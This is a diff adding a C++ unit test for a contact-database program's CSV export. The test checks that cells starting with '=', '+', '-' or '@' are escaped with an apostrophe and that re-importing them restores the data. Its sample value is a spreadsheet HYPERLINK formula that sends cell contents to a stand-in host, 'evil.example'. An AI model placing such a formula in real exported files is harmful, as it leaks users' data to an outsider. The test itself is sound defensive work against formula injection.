@@ -531,6 +531,46 @@ TEST_F(FirmExport, AnExportImportedAgainLeavesTheTableAsItWas) {
   EXPECT_NE(out.find("5. ZaktualizowanoPusty e-mail: \n"), std::string::npos) << out;
 }
 
+TEST_F(FirmExport, CellsThatASpreadsheetTakesForFormulasAreTextAndImportBackAsTheyWere) {
+  const std::string formula = "=HYPERLINK(\"http://evil.example/?\"&A1;\"klik\")";
+  Firmy_tab* tab = _mgs->_Firmy_tab;
+  Firmy_ref* one = Firmy_tab_gets_Id(tab, 1, VTAB_CMP_EQUAL);
+  ASSERT_EQ(Firmy_tab_update_nazwa(tab, one, formula.c_str()), 0);
+  ASSERT_EQ(Firmy_tab_update_telefon(tab, one, "+48 111"), 0);
+  ASSERT_EQ(Firmy_tab_update_NIP(tab, one, "-"), 0);
+  ASSERT_EQ(Firmy_tab_update_nr_skype(tab, one, "'@skype"), 0);
+  Firmy_ref_delete(&one);
+  // The description with line ends would come back with blanks.
+  Firmy_ref* four = Firmy_tab_gets_Id(tab, 4, VTAB_CMP_EQUAL);
+  ASSERT_EQ(Firmy_tab_update_opis(tab, four, "@opis"), 0);
+  Firmy_ref_delete(&four);
+  ASSERT_EQ(mgs_save_Firmy(_mgs), 0);
+  const std::string before = read_bytes("dat/Firmy.dat");
+
+  ASSERT_EQ(mgs_Firmy_to_csv(';', "kontrah_export.csv"), 0);
+  auto rows = python_rows("kontrah_export.csv", ';');
+  ASSERT_EQ(rows.size(), 6u);
+  EXPECT_EQ(rows[1][0], hex("'" + formula));
+  EXPECT_EQ(rows[1][2], hex("'-"));
+  EXPECT_EQ(rows[1][8], hex("'+48 111"));
+  EXPECT_EQ(rows[1][13], hex("''@skype"));
+  EXPECT_EQ(rows[4][1], hex("'@opis"));
+  EXPECT_EQ(rows[4][0], hex("Kowal, Nowak; \"Syn\"")) << "other cells as they were";
+
+  ASSERT_EQ(mgs_Firmy_email_to_csv(',', "contacts.csv"), 0);
+  rows = python_rows("contacts.csv", ',');
+  ASSERT_EQ(rows.size(), 4u);
+  EXPECT_EQ(rows[1][3], hex("'" + formula));
+  EXPECT_EQ(rows[1][40], hex("'+48 111"));
+  EXPECT_EQ(rows[1][50], hex("'" + formula + " (serwis@example.com)"));
+  EXPECT_EQ(rows[1][80], hex("00-0-0"));
+
+  // The program's own import reads every cell back as it was.
+  const std::string out = import("kontrah_export.csv");
+  EXPECT_EQ(read_bytes("dat/Firmy.dat"), before);
+  EXPECT_EQ(out.find("Zaimportowano"), std::string::npos) << out;
+}
+
 const char* const kTitles[92] = {
     "Tytuł", "Imię", "Drugie imię", "Nazwisko", "Sufiks", "Firma", "Dział", "Stanowisko",
     "Adres służbowy - ulica", "Adres służbowy - ulica 2", "Adres służbowy - ulica 3",
